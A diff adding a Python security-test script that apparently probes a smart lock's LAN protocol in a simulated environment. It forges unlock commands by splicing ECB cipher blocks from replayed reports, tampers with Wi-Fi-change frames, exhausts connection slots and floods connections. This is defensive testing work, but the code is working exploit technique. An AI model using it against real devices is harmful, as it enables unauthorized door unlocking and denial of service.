@@ -1,0 +1,459 @@
+#!/usr/bin/python3
+"""Attacks on the LAN link that need more than a list of frames: the sender
+reads what the device says and builds its next frames from it. Run inside
+the run's namespaces by hostile.py (rows of kind "lan_attack"); prints one
+JSON line of what happened, which the row judges.
+
+The attacker holds no key. The test knows it and uses it only where the
+attacker plays the phone (its genuine frames, which the attacker captures)
+or to pick, among the captured frames, the ones whose layout fits; a real
+attacker tells those by their lengths and by when they come.
+
+Scenarios:
+  on_demand  A phone (key shown) turns recording on (data point 150), opens
+             door 1 and queries data point 150;
+             a stranger sends the captured query again N times, reads the
+             fresh reports off the phone's link, and sends block 0 of the
+             captured unlock followed by the later blocks of each report as
+             a command of its own.
+  takeover   The same material made three times, each on a stranger's
+             connection of its own (reports read off whichever connection
+             receives them); the phone leaves before the third and comes
+             back once the three are in: does it get a slot?
+  wifi_moved A phone (key shown) changes the Wi-Fi network (type 15, a long
+             password); a stranger sends the captured frame with a cipher
+             block inside the password doubled, removed, or replaced by the
+             block of 16 padding bytes of a "parse data error" answer.
+  slots      N connections each send given bytes (a capture) and stay,
+             sending heartbeats; then the phone connects: is it answered?
+  flood      Connects at a given rate for given seconds, each closed at once,
+             held open, or holding half a frame; meanwhile the phone
+             connects, shows the key and is answered.
+"""
+import argparse
+import base64
+import json
+import os
+import re
+import resource
+import selectors
+import socket
+import sys
+import threading
+import time
+
+HERE = os.path.dirname(os.path.abspath(__file__))
+sys.path.insert(0, os.path.join(HERE, "..", "..", "tools", "cloudsim"))
+sys.path.insert(0, os.path.join(HERE, "..", "..", "tools", "appsim"))
+import payload_codec as codec  # noqa: E402
+import lan_client as lc  # noqa: E402
+
+UNLOCK = '{"dps":{"241":true}}'
+RECORD_ON = '{"dps":{"150":true}}'
+QUERY = b'{"dpId":[150]}'
+# A report whose block 0 is '{"dps":{"NNN":tr': its later blocks under a
+# captured unlock's block 0 make '{"dps":{"241":true...'.
+FITS = re.compile(r'^\{"dps":\{"\d{3}":true')
+
+
+class Phone:
+    """The owner's genuine frames, in the version the device speaks."""
+
+    def __init__(self, a):
+        self.a = a
+        self.seq = 0
+        self.last_t = 0
+
+    def key_args(self):
+        return argparse.Namespace(host=self.a.host, local_key=self.a.local_key, app_key3="",
+                                  version=self.a.version)
+
+    def show_key(self, link):
+        try:
+            return bool(lc.show_key(link, self.key_args()))
+        except (AssertionError, OSError, TimeoutError) as exc:
+            return "error: %s" % exc
+
+    def command(self, data, t=None):
+        self.seq += 1
+        if t is None:
+            t = max(int(time.time()), self.last_t + 1)
+            self.last_t = t
+        return codec.pack(self.a.local_key, self.a.version, codec.LAN, data, seq=self.seq, t=t)
+
+    def ecb(self, text):
+        return lc.ecb(codec.key_of(self.a.local_key), text, True)
+
+
+def cipher_of(version, payload):
+    """(head, cipher) of a codec payload: format A's head carries its
+    signature, format B's its sequence and source."""
+    if version in codec.FORMAT_A:
+        return payload[:19], base64.b64decode(payload[19:])
+    return payload[:15], payload[15:]
+
+
+def payload_of(version, head, cipher):
+    return head + (base64.b64encode(cipher) if version in codec.FORMAT_A else cipher)
+
+
+def plain(a, payload):
+    try:
+        return codec.parse(a.local_key, a.version, codec.LAN, payload)["text"]
+    except (codec.CodecError, ValueError, UnicodeDecodeError):
+        return ""
+
+
+class Links:
+    """Connections whose frames are all kept, read as they come."""
+
+    def __init__(self, host):
+        self.host = host
+        self.links = {}
+        self.frames = {}
+
+    def open(self, name):
+        self.links[name] = lc.Link(self.host)
+        self.frames[name] = []
+        return self.links[name]
+
+    def close(self, name):
+        link = self.links.pop(name, None)
+        if link is not None:
+            link.s.close()
+
+    def poll(self, wait=0.3):
+        """Reads what every open connection has, for about wait seconds."""
+        end = time.time() + wait
+        while True:
+            for name, link in list(self.links.items()):
+                try:
+                    while True:
+                        self.frames[name].append(link.frame(0.02))
+                except TimeoutError:
+                    pass
+                except (ConnectionError, OSError, AssertionError):
+                    self.frames[name].append(("closed",))
+                    self.close(name)
+            if time.time() >= end:
+                return
+
+    def answer(self, name, num, wait=lc.WAIT):
+        """The answer to frame num on that connection (other frames kept)."""
+        end = time.time() + wait
+        while time.time() < end:
+            for fr in self.frames.get(name, []):
+                if fr[0] == num and fr[1] != 8:
+                    self.frames[name].remove(fr)
+                    return fr
+                if fr == ("closed",):
+                    return fr
+            if name not in self.links:
+                return ("closed",)
+            self.poll(0.1)
+        return ("timeout",)
+
+    def reports(self, name):
+        return [fr[3] for fr in self.frames.get(name, []) if fr[0:2] == (0, 8)]
+
+
+def capture_material(a, links, phone):
+    """The phone's unlock and query, as captured: (unlock payload, query
+    data, the unlock's answer)."""
+    p = links.open("phone")
+    shown = phone.show_key(p)
+    # The owner turns recording on: data point 150 is reported true since.
+    p.send(lc.app_frame(40, 7, phone.command(RECORD_ON)))
+    links.answer("phone", 40)
+    unlock = phone.command(UNLOCK)
+    p.send(lc.app_frame(41, 7, unlock))
+    ans = links.answer("phone", 41)
+    query = phone.ecb(QUERY)
+    p.send(lc.app_frame(42, 18, query))
+    links.answer("phone", 42)
+    # The reports of this second are past: one of them is the device's own
+    # report of the opening, and a forgery under its stamp would be that.
+    time.sleep(2.0)
+    links.poll(0.2)
+    links.frames["phone"] = []
+    return unlock, query, ans, shown
+
+
+def answer_text(a, fr):
+    """An answer as [fr_num, type, ret_code, its error text]."""
+    if len(fr) < 4:
+        return list(fr)
+    text = ""
+    if fr[2] != 0 and fr[3]:
+        try:
+            text = lc.ecb(codec.key_of(a.local_key), fr[3], False).decode(errors="replace")
+        except (ValueError, IndexError):
+            text = fr[3].hex()
+    return [fr[0], fr[1], fr[2], text]
+
+
+def fit_of(a, payload):
+    """A report's layout, its stamp and sequence left out (what a listener tells from its size)."""
+    return re.sub(r'"(t|s)":\d+', '"\\1":N', plain(a, payload))
+
+
+def forge_from_reports(a, unlock, reports, used):
+    """Forged commands: the unlock's block 0 over each fitting report's later blocks."""
+    _, uc = cipher_of(a.version, unlock)
+    out = []
+    for r in reports:
+        if r in used or not FITS.match(plain(a, r)):
+            continue
+        used.add(r)
+        head, c = cipher_of(a.version, r)
+        out.append(payload_of(a.version, head, uc[:16] + c[16:]))
+    return out
+
+
+def make_fresh(a, links, who, query, readers, used, unlock, tries):
+    """The stranger `who` sends the captured query again until a fitting
+    report reaches one of readers; its forged commands, sent on `who`."""
+    made, answers = 0, []
+    for i in range(tries):
+        links.links[who].send(lc.app_frame(70 + i, 18, query))
+        links.answer(who, 70 + i, wait=10)
+        links.poll(0.5)
+        reports = [r for name in readers for r in links.reports(name)]
+        got = forge_from_reports(a, unlock, reports, used)
+        made += len(got)
+        # The newest: its stamp was met last.
+        for forged in got[-1:]:
+            links.links[who].send(lc.app_frame(90 + i, 7, forged))
+            fr = links.answer(who, 90 + i, wait=10)
+            answers.append(fr[2] if len(fr) > 2 else fr[0])
+            if len(fr) > 3 and fr[2] != 0:
+                print("refused: %s" % answer_text(a, fr)[3], file=sys.stderr, flush=True)
+        if 0 in answers:
+            break
+    return made, answers
+
+
+def scenario_on_demand(a):
+    phone = Phone(a)
+    links = Links(a.host)
+    unlock, query, ans, shown = capture_material(a, links, phone)
+    links.open("stranger")
+    used = set()
+    forged, answers = make_fresh(a, links, "stranger", query, ["phone", "stranger"], used, unlock, a.count)
+    links.poll(0.5)
+    out = {"shown": shown, "unlock_answer": answer_text(a, ans), "forged": forged, "answers": answers,
+           "phone_reports": len(links.reports("phone")), "stranger_reports": len(links.reports("stranger")),
+           "fitting_reports": len(used), "reports_seen": sorted({fit_of(a, r) for r in links.reports("phone")})}
+    print(json.dumps(out), flush=True)
+
+
+def heartbeats(links, names, num=77):
+    """A heartbeat on each named connection: True where answered."""
+    out = {}
+    for name in names:
+        if name not in links.links:
+            out[name] = False
+            continue
+        try:
+            links.links[name].send(lc.app_frame(num, 9))
+        except OSError:
+            out[name] = False
+            continue
+        fr = links.answer(name, 0, wait=10)
+        out[name] = len(fr) > 2 and fr[1] == 9
+    return out
+
+
+def phone_comes(a, links, phone, name="phone2"):
+    """A phone connects: answered (a heartbeat), and whether its key was taken."""
+    try:
+        links.open(name)
+    except OSError as exc:
+        return {"answered": False, "error": str(exc)}
+    shown = phone.show_key(links.links[name]) if name in links.links else False
+    hb = heartbeats(links, [name])[name]
+    return {"answered": hb, "shown": shown}
+
+
+def scenario_takeover(a):
+    phone = Phone(a)
+    links = Links(a.host)
+    unlock, query, _, shown = capture_material(a, links, phone)
+    used = set()
+    taken = []
+    for i in range(3):
+        who = "s%d" % i
+        if i == 2:
+            links.close("phone")  # the phone app closes; the third stranger takes its place
+            links.poll(0.3)
+        links.open(who)
+        readers = [n for n in links.links if n != who] + [who]
+        forged, answers = make_fresh(a, links, who, query, readers, used, unlock, a.count)
+        taken.append({"forged": forged, "answers": answers})
+    strangers = [n for n in links.links if n.startswith("s")]
+    held = heartbeats(links, strangers)
+    back = phone_comes(a, links, phone)
+    after = heartbeats(links, strangers, num=78)
+    out = {"shown": shown, "strangers": taken, "held_before": held, "phone": back, "held_after": after}
+    print(json.dumps(out), flush=True)
+
+
+def scenario_wifi_moved(a):
+    phone = Phone(a)
+    links = Links(a.host)
+    p = links.open("phone")
+    shown = phone.show_key(p)
+    # '{"ssid":"HS-mv","passwd":"' is 26 bytes: a password of 38 holds
+    # blocks 2 and 3 (bytes 32 to 63) wholly.
+    text = '{"ssid":"HS-mv","passwd":"%s"}' % a.passwd
+    first = phone.ecb(text.encode())
+    p.send(lc.app_frame(61, 15, first))
+    ans = links.answer("phone", 61)
+    # The padding block of an answer: any undecryptable frame is answered
+    # "parse data error" under the key, 16 bytes and a block of padding.
+    s = links.open("stranger")
+    s.send(lc.app_frame(62, 18, b"not a cipher text"))
+    err = links.answer("stranger", 62, wait=10)
+    pad = err[3][16:32] if len(err) > 3 and len(err[3]) == 32 else None
+    blocks = [first[i:i + 16] for i in range(0, len(first), 16)]
+    variants = {"doubled": blocks[:3] + blocks[2:], "removed": blocks[:2] + blocks[3:]}
+    if pad is not None:
+        variants["padding"] = blocks[:2] + [pad] + blocks[3:]
+    answers = {}
+    for k, (name, bl) in enumerate(variants.items()):
+        links.links["stranger"].send(lc.app_frame(63 + k, 15, b"".join(bl)))
+        fr = links.answer("stranger", 63 + k, wait=10)
+        answers[name] = fr[2] if len(fr) > 2 else fr[0]
+    out = {"shown": shown, "first": ans[2] if len(ans) > 2 else ans[0], "padding_block": pad is not None,
+           "answers": answers}
+    print(json.dumps(out), flush=True)
+
+
+def scenario_slots(a):
+    phone = Phone(a)
+    links = Links(a.host)
+    sent = []
+    for i, hexed in enumerate(json.loads(a.frames)):
+        name = "s%d" % i
+        links.open(name)
+        links.links[name].send(bytes.fromhex(hexed))
+        fr = links.answer(name, json.loads(a.nums)[i], wait=10)
+        sent.append(fr[2] if len(fr) > 2 else fr[0])
+    strangers = list(links.links)
+    held = heartbeats(links, strangers)
+    back = phone_comes(a, links, phone)
+    print(json.dumps({"answers": sent, "held_before": held, "phone": back}), flush=True)
+
+
+class Flood:
+    """Connections at a rate, each closed at once, held open, or holding
+    half a frame, from one thread with non-blocking connects."""
+
+    def __init__(self, a):
+        self.a = a
+        self.made = 0
+        self.connected = 0
+        self.failed = 0
+        self.stop = threading.Event()
+        self.ended = None
+        self.kept = []
+        self.thread = threading.Thread(target=self.run, daemon=True)
+
+    def run(self):
+        sel = selectors.DefaultSelector()
+        half = lc.app_frame(5, 9)[:12]
+        start = time.monotonic()
+        end = start + self.a.seconds
+        pending = 0
+        while not self.stop.is_set():
+            now = time.monotonic()
+            if now >= end:
+                break
+            due = int((now - start) * self.a.rate) - self.made
+            for _ in range(max(0, min(due, 200))):
+                s = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
+                s.setblocking(False)
+                try:
+                    s.connect_ex((self.a.host, lc.PORT))
+                    sel.register(s, selectors.EVENT_WRITE)
+                    pending += 1
+                except OSError:
+                    s.close()
+                    self.failed += 1
+                self.made += 1
+            for key, _ in sel.select(timeout=0.001):
+                s = key.fileobj
+                sel.unregister(s)
+                pending -= 1
+                if s.getsockopt(socket.SOL_SOCKET, socket.SO_ERROR) != 0:
+                    self.failed += 1
+                    s.close()
+                    continue
+                self.connected += 1
+                if self.a.mode == "closed":
+                    s.close()
+                else:
+                    if self.a.mode == "half":
+                        try:
+                            s.send(half)
+                        except OSError:
+                            pass
+                    self.kept.append(s)
+        self.ended = time.monotonic()
+        for key in list(sel.get_map().values()):
+            key.fileobj.close()
+
+    def close(self):
+        self.stop.set()
+        self.thread.join()
+        for s in self.kept:
+            s.close()
+
+
+def scenario_flood(a):
+    soft, hard = resource.getrlimit(resource.RLIMIT_NOFILE)
+    resource.setrlimit(resource.RLIMIT_NOFILE, (hard, hard))
+    phone = Phone(a)
+    flood = Flood(a)
+    flood.thread.start()
+    time.sleep(a.lead)
+    links = Links(a.host)
+    began = time.monotonic()
+    got = phone_comes(a, links, phone, "phone")
+    answered_at = time.monotonic()
+    got["seconds"] = round(answered_at - began, 3)
+    # Answered while the flood still ran (not once it was over).
+    got["during_flood"] = flood.ended is None or answered_at < flood.ended
+    flood_rate = flood.made / max(0.001, answered_at - (began - a.lead))
+    flood.close()
+    links.close("phone")
+    out = {"phone": got, "made": flood.made, "connected": flood.connected, "failed": flood.failed,
+           "rate_until_answered": round(flood_rate), "limit_nofile": hard}
+    print(json.dumps(out), flush=True)
+
+
+def main():
+    ap = argparse.ArgumentParser()
+    ap.add_argument("scenario")
+    ap.add_argument("--host", required=True)
+    ap.add_argument("--local-key", required=True)
+    ap.add_argument("--version", required=True, help="the LAN version the device announces")
+    ap.add_argument("--count", type=int, default=5, help="captured queries sent again at most, per forgery")
+    ap.add_argument("--passwd", default="", help="wifi_moved: the phone's password (38 bytes)")
+    ap.add_argument("--frames", default="[]", help="slots: the hex bytes each connection sends")
+    ap.add_argument("--nums", default="[]", help="slots: the fr_num of each connection's frame")
+    ap.add_argument("--rate", type=float, default=1000.0)
+    ap.add_argument("--seconds", type=float, default=15.0)
+    ap.add_argument("--lead", type=float, default=2.0, help="flood: seconds before the phone comes")
+    ap.add_argument("--mode", choices=("closed", "held", "half"), default="closed")
+    a = ap.parse_args()
+    try:
+        globals()["scenario_" + a.scenario](a)
+    except Exception as exc:  # what could not finish is reported, and judged failed
+        print(json.dumps({"error": "%s: %s" % (type(exc).__name__, exc)}), flush=True)
+        return 1
+    return 0
+
+
+if __name__ == "__main__":
+    sys.exit(main())
